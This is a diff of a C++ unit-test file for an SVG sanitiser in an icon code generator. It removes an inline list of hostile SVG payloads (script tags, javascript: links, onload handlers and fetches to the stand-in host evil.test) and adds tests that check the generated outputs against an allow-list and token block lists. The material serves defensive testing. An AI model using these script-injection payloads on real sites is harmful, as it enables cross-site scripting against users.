@@ -3,8 +3,11 @@
 #include "codegen/codegen_engine.h"
 #include "codegen/svg_sanitizer.h"
 #include "document/svg_parser.h"
-#include "document/svg_schema.h"
 #include "document/svg_serializer.h"
+
+#include "script_attacks.h"
+#include "test_data.h"
+#include "web_toolchain_support.h"
 
 #include <gtest/gtest.h>
 
@@ -12,43 +15,19 @@
 #include <map>
 #include <regex>
 
+namespace fs = std::filesystem;
+
 namespace norv {
+
+void PrintTo(const CodegenLoss& loss, std::ostream* os)
+{
+    *os << loss.what << " \xC3\x97" << loss.count << " (" << static_cast<int>(loss.reason) << ")";
+}
+
 namespace {
 
 constexpr std::string_view kSVG = "http://www.w3.org/2000/svg";
 constexpr std::string_view kXLink = "http://www.w3.org/1999/xlink";
-
-// Every payload names "pwned" or the host "evil.test", so a leak shows wherever it lands.
-const std::pair<const char*, const char*> kHostile[] = {
-    {"iframe srcdoc in foreignObject",
-     R"~(<svg xmlns="http://www.w3.org/2000/svg"><foreignObject width="9" height="9"><iframe xmlns="http://www.w3.org/1999/xhtml" srcdoc="&lt;script&gt;pwned()&lt;/script&gt;"/></foreignObject><path d="M0 0h1v1z"/></svg>)~"},
-    {"iframe javascript src",
-     R"~(<svg xmlns="http://www.w3.org/2000/svg"><foreignObject><body xmlns="http://www.w3.org/1999/xhtml"><iframe src="javascript:pwned()"/></body></foreignObject></svg>)~"},
-    {"object, embed and form",
-     R"~(<svg xmlns="http://www.w3.org/2000/svg"><foreignObject><div xmlns="http://www.w3.org/1999/xhtml"><object data="http://evil.test/x"/><embed src="http://evil.test/y"/><form action="javascript:pwned()"><button>go</button></form></div></foreignObject></svg>)~"},
-    {"xlink under another prefix",
-     R"~(<svg xmlns="http://www.w3.org/2000/svg" xmlns:q="http://www.w3.org/1999/xlink"><a q:href="javascript:pwned()"><path d="M0 0h1v1z"/></a><use q:href="java&#9;script:pwned()"/></svg>)~"},
-    {"animated link attributes",
-     R"~(<svg xmlns="http://www.w3.org/2000/svg"><a href="#ok"><set attributeName="href" to="javascript:pwned()"/><animate attributeName="href" values="javascript:pwned()" dur="1s"/><path d="M0 0h1v1z"/></a></svg>)~"},
-    {"script under an SVG-bound prefix",
-     R"~(<svg xmlns="http://www.w3.org/2000/svg" xmlns:s="http://www.w3.org/2000/svg"><s:script>pwned()</s:script><s:path d="M0 0h1v1z" s:onload="pwned()" ONLOAD="pwned()"/></svg>)~"},
-    {"XHTML by default namespace",
-     R"~(<svg xmlns="http://www.w3.org/2000/svg"><g><script xmlns="http://www.w3.org/1999/xhtml">pwned()</script><div xmlns="http://www.w3.org/1999/xhtml"><img src="http://evil.test/a.png"/></div></g></svg>)~"},
-    {"remote image, use and paint",
-     R"~(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"><image href="http://evil.test/i.png" width="9" height="9"/><image xlink:href="//evil.test/j.png"/><use href="http://evil.test/s.svg#a"/><path d="M0 0h1v1z" fill="url(http://evil.test/p.svg#g)" filter="url('https://evil.test/f.svg#f')"/></svg>)~"},
-    {"style sheets that fetch or run",
-     R"~(<svg xmlns="http://www.w3.org/2000/svg"><style>@import url(http://evil.test/a.css); path{fill:red}</style><style><![CDATA[path{background:url(javascript:pwned())}]]></style><path d="M0 0h1v1z" style="fill:red;background-image:url(http://evil.test/b.png);behavior:url(pwned.htc);cursor:url(evil.test)"/></svg>)~"},
-    {"data documents",
-     R"~(<svg xmlns="http://www.w3.org/2000/svg"><a href="data:text/html,&lt;script&gt;pwned()&lt;/script&gt;"><path d="M0 0h1v1z"/></a><image href="data:image/svg+xml;base64,PHN2Zz5wd25lZDwvc3ZnPg==" width="1" height="1"/><filter id="f"><feImage href="vbscript:pwned"/></filter></svg>)~"},
-    {"processing instruction and doctype",
-     R"~(<?xml-stylesheet href="http://evil.test/s.css"?><!DOCTYPE svg [<!ENTITY e "kept">]><svg xmlns="http://www.w3.org/2000/svg"><!-- note --><path d="M0 0h1v1z" class="&e;x"/></svg>)~"},
-    {"handlers, fonts and links on the root",
-     R"~(<svg xmlns="http://www.w3.org/2000/svg" onload="pwned()" data-x="pwned" xml:base="http://evil.test/"><font-face><font-face-src><font-face-uri href="http://evil.test/f.svg"/></font-face-src></font-face><handler type="application/ecmascript">pwned()</handler><path d="M0 0h1v1z" tabindex="0" aria-label="pwned"/></svg>)~"},
-    {"root in another namespace",
-     R"~(<html xmlns="http://www.w3.org/1999/xhtml"><script>pwned()</script><svg xmlns="http://www.w3.org/2000/svg"><path d="M0 0h1v1z"/></svg></html>)~"},
-    {"paint tokens and text",
-     R"~(<svg xmlns="http://www.w3.org/2000/svg"><title>javascript:pwned()</title><text x="1" y="1" onclick="pwned()">a<tspan fill="#f00" style="fill:#f00;-moz-binding:url(http://evil.test/x.xml#b)">b</tspan></text><path d="M0 0h1v1z" fill="#f00"/></svg>)~"},
-};
 
 std::string compactLower(std::string_view text)
 {
@@ -66,16 +45,15 @@ struct AllowListReader {
 
     static bool allowedAttribute(const std::string& element, const std::string& name)
     {
-        const auto own = SVGSchema::attrs(element);
-        const auto& extra = SVGSanitizer::presentationAttrs();
-        return std::find(own.begin(), own.end(), name) != own.end() ||
-               std::find(extra.begin(), extra.end(), name) != extra.end();
+        return SVGSanitizer::allowsAttribute(element, name);
     }
 
     void value(const std::string& where, const std::string& name, const std::string& v)
     {
+        // Text in a value runs nothing by itself (handlers are caught by their names); links
+        // and fetches are what count.
         const std::string c = compactLower(v);
-        for (const char* bad : {"javascript:", "vbscript:", "data:text/html", "pwned", "evil.test", "@import"})
+        for (const char* bad : {"javascript:", "vbscript:", "data:text/html", "evil.test", "@import"})
             if (c.find(bad) != std::string::npos)
                 faults.push_back(where + " " + name + "=" + v);
         if (std::regex_search(c, std::regex(R"(url\(['"]?[^#'"])")))
@@ -97,9 +75,17 @@ struct AllowListReader {
         const std::string local = colon == std::string::npos ? e.name : e.name.substr(colon + 1);
         if (ns[prefix] != kSVG)
             faults.push_back("element " + e.name + " in namespace " + ns[prefix]);
-        const auto& known = SVGSchema::elements();
-        if (std::find(known.begin(), known.end(), local) == known.end())
+        if (!SVGSanitizer::allowsElement(local))
             faults.push_back("element " + e.name);
+        // What runs, loads or navigates, whatever the allow-list says.
+        for (const char* live : {"script", "foreignObject", "handler", "a", "iframe", "cursor", "font-face-uri"})
+            if (local == live)
+                faults.push_back("live element " + e.name);
+        if (const auto animated = e.attr("attributeName")) {
+            const std::string name = compactLower(*animated);
+            if (name.find("href") != std::string::npos || name.rfind("on", 0) == 0 || name == "style")
+                faults.push_back(local + " animates " + *animated);
+        }
         for (const auto& a : e.attributes) {
             const auto c = a.name.find(':');
             std::string name = a.name;
@@ -114,6 +100,8 @@ struct AllowListReader {
                 name = (uri == kXLink ? "xlink:" : uri == "http://www.w3.org/XML/1998/namespace" ? "xml:" : "?:") +
                        a.name.substr(c + 1);
             }
+            if (compactLower(name).rfind("on", 0) == 0)
+                faults.push_back(local + " keeps the handler " + a.name);
             const bool allowed = name == "xlink:href" ? allowedAttribute(local, "href") : allowedAttribute(local, name);
             if (!allowed)
                 faults.push_back(local + " keeps " + a.name);
@@ -148,20 +136,19 @@ struct AllowListReader {
     }
 };
 
-// The JSX element names of a React or React Native component, each of the schema.
+// The JSX element names of a React or React Native component, each of the allow-list.
 std::vector<std::string> jsxFaults(const std::string& tsx)
 {
     std::vector<std::string> faults;
-    const auto body = tsx.find("=> (");
+    const auto body = tsx.find(") => ");
     const std::regex tag(R"(<([A-Za-z][\w:.-]*))");
-    const auto& known = SVGSchema::elements();
     for (std::sregex_iterator it(tsx.begin() + static_cast<long>(body == std::string::npos ? 0 : body), tsx.end(), tag), end;
          it != end; ++it)
     {
         // React Native's components are the same names capitalised.
         std::string name = (*it)[1].str();
         name[0] = static_cast<char>(std::tolower(static_cast<unsigned char>(name[0])));
-        if (std::find(known.begin(), known.end(), name) == known.end())
+        if (!SVGSanitizer::allowsElement(name))
             faults.push_back("JSX element " + (*it)[1].str());
     }
     return faults;
@@ -170,23 +157,27 @@ std::vector<std::string> jsxFaults(const std::string& tsx)
 TEST(CodeOutputSanitizer, EveryTargetsOutputOfAHostileDocumentHoldsOnlyTheAllowList)
 {
     const CodegenTokenMap tokens{{"#ff0000", "brand"}};
-    for (const auto& [label, svg] : kHostile) {
+    for (const auto& [label, svg, runsInPage] : test::scriptAttacks()) {
         const auto document = std::make_shared<SVGDocument>(SVGParser().parse(svg));
         for (auto mode : {CodegenColorMode::frozen, CodegenColorMode::tokenBound, CodegenColorMode::singleTint}) {
             const CodegenOptions options{mode, tokens, "--icon-", IdentifierStyle::automatic, true, "Icons.xcassets"};
             const auto outputs =
                 CodegenEngine().preview({CodegenJob{"icon", document}},
                                         {allCodegenTargetKinds().begin(), allCodegenTargetKinds().end()}, options,
-                                        std::nullopt, false);
+                                        std::nullopt, false).outputs;
             ASSERT_FALSE(outputs.empty());
             for (const auto& out : outputs) {
                 const std::string where = std::string(label) + " → " + out.relativePath;
                 const std::string c = compactLower(out.contents);
-                for (const char* bad : {"pwned", "evil.test", "javascript:", "vbscript:", "data:text/html",
-                                        "foreignobject", "iframe", "<object", "<embed", "<form", "<set", "<animate",
-                                        "onload", "onclick", "q:href"})
-                    EXPECT_EQ(c.find(bad), std::string::npos) << where << " holds " << bad << ":\n" << out.contents;
                 const std::string& path = out.relativePath;
+                // Files that carry the icon's text hold the payloads' words as escaped text:
+                // their readers below judge them.
+                const bool carriesText = path.ends_with(".svg") || path.ends_with(".tsx");
+                for (const char* bad : {"pwned", "evil.test", "javascript:", "vbscript:", "data:text/html",
+                                        "foreignobject", "iframe", "<object", "<embed", "<form", "onload", "onclick",
+                                        "q:href"})
+                    if (!carriesText || std::string_view(bad) != "pwned")
+                        EXPECT_EQ(c.find(bad), std::string::npos) << where << " holds " << bad << ":\n" << out.contents;
                 if (path.size() > 4 && path.compare(path.size() - 4, 4, ".svg") == 0) {
                     AllowListReader reader;
                     reader.read(out.contents);
@@ -228,10 +219,119 @@ TEST(CodeOutputSanitizer, PresentationContentSurvives)
         // A remote picture is dropped deliberately: generated code fetches nothing.
         {R"~(<svg xmlns="http://www.w3.org/2000/svg"><image href="https://example.org/a.png" width="1" height="1"/></svg>)~",
          R"~(<svg xmlns="http://www.w3.org/2000/svg"><image width="1" height="1"/></svg>)~"},
+        // Every filter primitive with its attributes, results named and read.
+        {R"~(<svg xmlns="http://www.w3.org/2000/svg"><filter id="f" x="0" y="0" width="1" height="1"><feDropShadow dx="1" dy="2" stdDeviation="1" flood-color="#000" flood-opacity=".3" result="s"/><feBlend in="SourceGraphic" in2="s" mode="multiply"/><feMorphology operator="dilate" radius="1"/><feTurbulence baseFrequency=".05" numOctaves="2" seed="3" type="fractalNoise"/><feDisplacementMap in="SourceGraphic" scale="4" xChannelSelector="R" yChannelSelector="G"/><feSpecularLighting surfaceScale="2" specularConstant="1" specularExponent="20" lighting-color="#fff"><fePointLight x="1" y="2" z="3"/></feSpecularLighting><feConvolveMatrix order="3" kernelMatrix="0 1 0 1 -4 1 0 1 0" edgeMode="none"/><feTile/><feMerge><feMergeNode in="s"/></feMerge></filter></svg>)~",
+         R"~(<filter id="f" width="1" height="1" x="0" y="0"><feDropShadow dx="1" dy="2" flood-color="#000" flood-opacity=".3" result="s" stdDeviation="1"/><feBlend in="SourceGraphic" in2="s" mode="multiply"/><feMorphology operator="dilate" radius="1"/><feTurbulence baseFrequency=".05" numOctaves="2" seed="3" type="fractalNoise"/><feDisplacementMap in="SourceGraphic" scale="4" xChannelSelector="R" yChannelSelector="G"/><feSpecularLighting lighting-color="#fff" specularConstant="1" specularExponent="20" surfaceScale="2"><fePointLight x="1" y="2" z="3"/></feSpecularLighting><feConvolveMatrix edgeMode="none" kernelMatrix="0 1 0 1 -4 1 0 1 0" order="3"/><feTile/><feMerge><feMergeNode in="s"/></feMerge></filter>)~"},
+        // What assistive technology reads, in the lower case an HTML parser gives its names.
+        {R"~(<svg xmlns="http://www.w3.org/2000/svg" role="img" aria-labelledby="t" lang="de" xml:lang="de" tabindex="0" data-Icon="x" data-icon="y" Aria-Hidden="false"><title id="t">Stern</title><desc>Ein <b>Stern</b></desc></svg>)~",
+         R"~(<svg xmlns="http://www.w3.org/2000/svg" aria-hidden="false" aria-labelledby="t" data-icon="x" lang="de" role="img" tabindex="0" xml:lang="de"><title id="t">Stern</title><desc>Ein </desc></svg>)~"},
+        // Animation of what the drawing shows; CDATA as plain text.
+        {R"~(<svg xmlns="http://www.w3.org/2000/svg"><style><![CDATA[a > b {fill:red}]]></style><path d="M0 0h1v1z"><animateTransform attributeName="transform" type="rotate" from="0" to="360" dur="1s" repeatCount="indefinite"/><set attributeName="fill" to="red" begin="1s"/></path></svg>)~",
+         R"~(<style>a &gt; b {fill:red}</style><path d="M0 0h1v1z"><animateTransform attributeName="transform" dur="1s" from="0" repeatCount="indefinite" to="360" type="rotate"/><set attributeName="fill" begin="1s" to="red"/></path>)~"},
     };
     for (const auto& [in, kept] : cases) {
         const std::string out = sanitizedText(in);
         EXPECT_NE(out.find(kept), std::string::npos) << in << "\n gave \n" << out;
+    }
+}
+
+// What the sanitiser removes, named and counted by why: the user's warning lines.
+TEST(CodeOutputSanitizer, EveryRemovalIsNamed)
+{
+    const std::string svg =
+        R"~(<?xml version="1.0"?><!-- Generator: a tool --><svg xmlns="http://www.w3.org/2000/svg" xmlns:inkscape="i" onload="x()" inkscape:label="a" inkscape:groupmode="b"><script>x()</script><?x y?>)~"
+        R"~(<a href="#x"><path d="M0 0h1v1z" onclick="y()" style="fill:red;background:url(http://evil.test/)"/></a><set attributeName="href" to="#y"/><font/><!-- note --></svg>)~";
+    std::vector<CodegenLoss> removed;
+    (void)SVGSanitizer::sanitized(SVGParser().parse(svg), &removed);
+    using R = CodegenLoss::Reason;
+    const std::vector<CodegenLoss> expected{
+        {"comment", 2, R::notDrawn},  {"inkscape:*", 2, R::notDrawn}, {"onload", 1, R::unsafe},
+        {"script", 1, R::unsafe},     {"processing instruction", 1, R::notDrawn}, {"link", 1, R::unsafe},
+        {"onclick", 1, R::unsafe},    {"background", 1, R::unsafe},  {"set", 1, R::unsafe},
+        {"font", 1, R::notDrawn}};
+    auto sorted = [](std::vector<CodegenLoss> v) {
+        std::sort(v.begin(), v.end(), [](const auto& a, const auto& b) { return a.what < b.what; });
+        return v;
+    };
+    EXPECT_EQ(sorted(removed), sorted(expected));
+}
+
+// What a page reads of the web targets' outputs: the CSS-variable SVG file itself and the
+// markup React, React Native and Vue components render to. An HTML5 parser (parse5, as the
+// page has it) and an XML parser must read the same tree from each, and the XML reading
+// must hold the allow-list only.
+TEST(CodeOutputSanitizer, AnHTMLParserReadsWebOutputsOfEveryAttackAsAnXMLParserDoes)
+{
+    std::string why;
+    const auto toolchain = test::webToolchain(why);
+    if (!toolchain)
+        GTEST_SKIP() << why;
+    const auto& attacks = test::scriptAttacks();
+    std::vector<CodegenJob> jobs;
+    for (std::size_t i = 0; i < attacks.size(); ++i)
+        jobs.push_back({"attack " + std::to_string(i), std::make_shared<SVGDocument>(SVGParser().parse(attacks[i].svg))});
+    for (auto mode : allCodegenColorModes()) {
+        const CodegenOptions options{mode, {{"#ff0000", "brand"}, {"#000000", "ink"}}, "--icon-",
+                                     IdentifierStyle::automatic, false, "Icons.xcassets"};
+        const auto outputs = CodegenEngine().preview(jobs,
+                                                     {CodegenTargetKind::cssVarSVG, CodegenTargetKind::reactTSX,
+                                                      CodegenTargetKind::reactNative, CodegenTargetKind::vueSFC},
+                                                     options, std::nullopt, false).outputs;
+        ASSERT_EQ(outputs.size(), 4 * jobs.size());
+        test::ToolchainScratch scratch(*toolchain);
+        CodegenEngine::write(outputs, scratch.path());
+        // Which attack each page file comes from: outputs are in job order per target.
+        std::map<fs::path, std::string> labels;
+        for (std::size_t k = 0; k < outputs.size(); ++k) {
+            const fs::path path(outputs[k].relativePath);
+            const std::string& label = attacks[k % jobs.size()].label;
+            const std::string where = label + " → " + outputs[k].relativePath + " (" + std::string(rawValue(mode)) + ")";
+            // Nothing in the generated text that the two parsers read otherwise: no comment
+            // but the marker, no CDATA section, no processing instruction.
+            std::string rest = outputs[k].contents;
+            if (const auto marker = rest.find("<!-- @generated by Norv"); marker != std::string::npos)
+                rest.erase(marker, 4);
+            for (const char* piece : {"<!--", "<![CDATA[", "<?"})
+                EXPECT_EQ(rest.find(piece), std::string::npos) << where << " holds " << piece << ":\n" << outputs[k].contents;
+            if (path.parent_path() == "svg")
+                labels[scratch.path() / path] = label;
+            else
+                labels[scratch.path() / ("rendered-" + path.parent_path().string()) / (path.stem().string() + ".svg")] =
+                    label;
+        }
+        for (const char* framework : {"react", "react-native", "vue"}) {
+            const auto r = test::renderComponents(*toolchain, scratch.path(), framework,
+                                                  scratch.path() / (std::string("rendered-") + framework));
+            EXPECT_EQ(r.status, 0) << framework << ": " << r.output.substr(0, 4000);
+        }
+        std::vector<fs::path> files;
+        for (const auto& [file, label] : labels)
+            files.push_back(file);
+        const auto html = test::htmlTrees(*toolchain, files, why);
+        ASSERT_EQ(html.size(), files.size()) << why;
+        for (const auto& [file, label] : labels) {
+            const std::string where = label + " → " + fs::relative(file, scratch.path()).string() + " (" +
+                                      std::string(rawValue(mode)) + ")";
+            const std::string text = test::readFile(file);
+            const auto xml = test::xmlTree(text);
+            ASSERT_TRUE(xml) << where << " is not well-formed XML:\n" << text;
+            const auto& page = html.at(file);
+            std::string differences;
+            for (std::size_t i = 0; i < std::max(xml->size(), page.size()); ++i) {
+                const std::string a = i < xml->size() ? (*xml)[i] : "(end)";
+                const std::string b = i < page.size() ? page[i] : "(end)";
+                if (a != b) {
+                    differences = "first difference at line " + std::to_string(i) + ": XML reads \"" + a +
+                                  "\", HTML5 reads \"" + b + "\"";
+                    break;
+                }
+            }
+            EXPECT_TRUE(differences.empty()) << where << ": " << differences << "\n" << text;
+            AllowListReader reader;
+            reader.read(text);
+            for (const auto& f : reader.faults)
+                ADD_FAILURE() << where << ": " << f << "\n" << text;
+        }
     }
 }
 
